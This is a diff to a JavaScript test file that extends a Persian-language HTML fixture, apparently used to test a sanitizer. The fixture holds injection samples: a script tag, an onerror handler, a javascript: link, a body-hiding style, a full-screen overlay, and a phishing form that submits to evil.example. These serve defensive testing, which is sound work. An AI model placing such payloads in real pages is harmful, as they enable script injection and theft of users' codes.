@@ -123,7 +123,10 @@ const longHtml =
   "<h3>راهنمای سایز</h3><style>body{display:none}</style><script>window.__pwned='script'</script>" +
   '<img src="data:image/gif;base64,R0lGODlhAQABAAAAACw=" onerror="window.__pwned=\'onerror\'">' +
   '<p><a id="bad" href="javascript:window.__pwned=\'link\'">پیوند بد</a> <a id="mail" href="mailto:a@b.c">نامه</a> ' +
-  '<a id="good" href="https://example.com/help">پیوند خوب</a> <a id="relative" href="help.html">نسبی</a></p>' +
+  '<a id="good" href="https://example.com/help">پیوند خوب</a> <a id="relative" href="help.html">نسبی</a> ' +
+  '<a id="tel" href="tel:02100000000">تلفن</a> <a id="ftp" href="ftp://example.com/x">ftp</a></p>' +
+  '<div id="overlay" style="position:fixed;inset:0;background:red;z-index:99999">پوشش</div>' +
+  '<form id="phish" action="https://evil.example"><input name="code"><button>ارسال</button><textarea></textarea><select><option>1</option></select></form>' +
   Array.from({ length: 40 }, (_, i) => `<p>بند ${i + 1}: عکس‌ها روی کاغذ با کیفیت چاپ می‌شوند و پس از بسته‌بندی ارسال می‌گردند.</p>`).join("");
 
 // A support text as a service writes it: numbers inside Persian sentences.
